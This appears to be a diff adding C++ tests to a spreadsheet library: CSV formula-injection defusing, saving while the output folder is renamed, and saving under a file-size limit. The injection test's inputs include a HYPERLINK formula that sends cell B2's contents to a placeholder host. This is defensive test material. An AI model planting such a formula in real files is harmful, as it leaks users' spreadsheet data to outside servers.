@@ -10,6 +10,8 @@
 
 #include <algorithm>
 #include <csignal>
+#include <cstring>
+#include <cerrno>
 #include <filesystem>
 #include <fstream>
 #include <iterator>
@@ -20,6 +22,8 @@
 #include "sheet/row_spool.h"
 #include "sheet/spreadsheet.h"
 #include "sheet/xlsx_writer.h"
+#include "sheet/template_workbook.h"
+#include "sheet/streamed_workbook.h"
 #include "test_support/programs.h"
 #include "test_support/temp_tree.h"
 
@@ -355,6 +359,143 @@ std::vector<std::string> treeOf(const fs::path& folder) {
 // never a temporary file beside the output, never an empty folder in the temporary folder. The
 // shown copy of a workbook whose save failed is tried as well (what the run does then). Each save
 // runs in a child process, under limits from too few descriptors to enough.
+// A text a spreadsheet program would take for a formula gets a leading apostrophe in a CSV file
+// (OWASP's advice), also where it is quoted; numbers stay numbers, negative ones too, and a text
+// with such a character further on stays as it is.
+TEST(CsvFile, TextsThatLookLikeFormulasAreDefused) {
+  Recorder presenter;
+  auto app = MakeEmbeddedSpreadsheet(presenter);
+  app->Connect();
+  app->WorkbooksAdd(kTemplate.string(), xlCSVUTF8);
+  const struct {
+    CellValue value;
+    const char* field;
+  } cases[] = {
+      {std::string("=HYPERLINK(\"http://x/?\"&B2)"), "\"'=HYPERLINK(\"\"http://x/?\"\"&B2)\""},
+      {std::string("+44 20"), "'+44 20"},
+      {std::string("-Intro-"), "'-Intro-"},
+      {std::string("@SUM(1)"), "'@SUM(1)"},
+      {std::string("\tcmd"), "'\tcmd"},
+      {std::string("\rcmd"), "\"'\rcmd\""},
+      {std::string("a=b-c"), "a=b-c"},
+      {std::string("'quoted"), "'quoted"},
+      {-5.0, "-5"},
+      {-0.25, "-0.25"},
+  };
+  // Column 9 has a date format: it stays empty.
+  int column = 1;
+  for (const auto& c : cases) {
+    if (column == 9) ++column;
+    app->CellsItem(2, column++, c.value);
+  }
+  TempTree dir;
+  SaveAsArgs args;
+  args.FileName = (dir.path() / "Collection.csv").string();
+  args.FileFormat = xlCSVUTF8;
+  app->ActiveWorkbookSaveAs(args);
+  const std::string text = fileStart(args.FileName, 1 << 20);
+  const std::size_t line2 = text.find("\r\n") + 2;
+  std::string expected;
+  column = 1;
+  for (const auto& c : cases) {
+    if (column == 9) {
+      expected += ",";
+      ++column;
+    }
+    ++column;
+    expected += std::string(c.field) + ",";
+  }
+  expected.back() = '\r';
+  EXPECT_EQ(text.substr(line2, expected.size() + 1), expected + "\n");
+}
+
+// The output's folder renamed while the file is written (the hook is the save's own question
+// whether to stop, asked before each sheet): every format finishes the save in the folder under
+// its new name, and no temporary file stays behind in it.
+TEST(SaveWhileTheFolderIsRenamed, NoTemporaryFileStays) {
+  for (const char* name : {"Collection.xls", "Collection.xlsx", "Collection.ods", "Collection.csv"}) {
+    SCOPED_TRACE(name);
+    TempTree dir;
+    fs::create_directory(dir.path() / "music");
+    std::unique_ptr<Workbook> book;
+    TemplateWorkbook templ = TemplateWorkbook::fromFile(kTemplate);
+    const std::int32_t format = FileFormatForPath(name);
+    if (format == xlWorkbookNormal) {
+      book = std::make_unique<TemplateWorkbook>(std::move(templ));
+    } else {
+      book = std::make_unique<StreamedWorkbook>(std::move(templ).takeModel(), format);
+    }
+    book->setText(2, 2, "a row");
+    bool moved = false;
+    const auto renameTheFolder = [&] {
+      if (!moved) fs::rename(dir.path() / "music", dir.path() / "renamed");
+      moved = true;
+      return false;
+    };
+    try {
+      book->save(dir.path() / "music" / name, renameTheFolder);
+    } catch (const ESheetError& e) {
+      ADD_FAILURE() << e.what();
+    }
+    ASSERT_TRUE(moved);
+    std::vector<std::string> names;
+    for (const auto& e : fs::directory_iterator(dir.path() / "renamed")) {
+      names.push_back(e.path().filename());
+    }
+    EXPECT_EQ(names, std::vector<std::string>{name});
+  }
+}
+
+// Files that may not grow past 32 KiB (RLIMIT_FSIZE with SIGXFSZ ignored: a write fails with
+// EFBIG, as on a full disk it fails with ENOSPC): every format's save fails with the system's
+// reason (not libxlsxwriter's "Zip generic error"), and neither the output nor a temporary file
+// stays. Without the check of libxlsxwriter's row file, the .xlsx was saved with rows left out.
+TEST(SaveOnAFullDisk, EveryFormatGivesTheSystemsReason) {
+  for (const char* name : {"Collection.xls", "Collection.xlsx", "Collection.ods", "Collection.csv"}) {
+    SCOPED_TRACE(name);
+    TempTree dir;
+    int channel[2];
+    ASSERT_EQ(::pipe(channel), 0);
+    const pid_t child = ::fork();
+    ASSERT_GE(child, 0);
+    if (child == 0) {
+      ::close(channel[0]);
+      std::signal(SIGXFSZ, SIG_IGN);
+      const rlimit limit{32 * 1024, 32 * 1024};
+      if (::setrlimit(RLIMIT_FSIZE, &limit) != 0) ::_exit(3);
+      std::string message = "saved";
+      try {
+        Recorder presenter;
+        auto app = MakeEmbeddedSpreadsheet(presenter);
+        app->Connect();
+        app->WorkbooksAdd(kTemplate.string(), FileFormatForPath(name));
+        for (int r = 2; r < 700; ++r) {
+          app->CellsItem(r, 2, CellValue{"Title of a song, row " + std::to_string(r) +
+                                         ", long enough to fill the files"});
+        }
+        SaveAsArgs args;
+        args.FileName = (dir.path() / name).string();
+        args.FileFormat = FileFormatForPath(name);
+        app->ActiveWorkbookSaveAs(args);
+      } catch (const std::exception& e) {
+        message = e.what();
+      }
+      if (::write(channel[1], message.data(), message.size()) < 0) ::_exit(4);
+      ::_exit(0);
+    }
+    ::close(channel[1]);
+    std::string message;
+    char buffer[512];
+    for (ssize_t n; (n = ::read(channel[0], buffer, sizeof buffer)) > 0;) message.append(buffer, n);
+    ::close(channel[0]);
+    int status = 0;
+    ASSERT_EQ(::waitpid(child, &status, 0), child);
+    ASSERT_TRUE(WIFEXITED(status) && WEXITSTATUS(status) == 0) << status;
+    EXPECT_NE(message.find(std::strerror(EFBIG)), std::string::npos) << message;
+    EXPECT_TRUE(fs::is_empty(dir.path())) << message;
+  }
+}
+
 TEST(SaveUnderDescriptorLimit, FailsCleanlyOrSaves) {
 #if defined(__SANITIZE_ADDRESS__)
   // The sanitizers probe memory through a pipe of their own, which a process out of descriptors
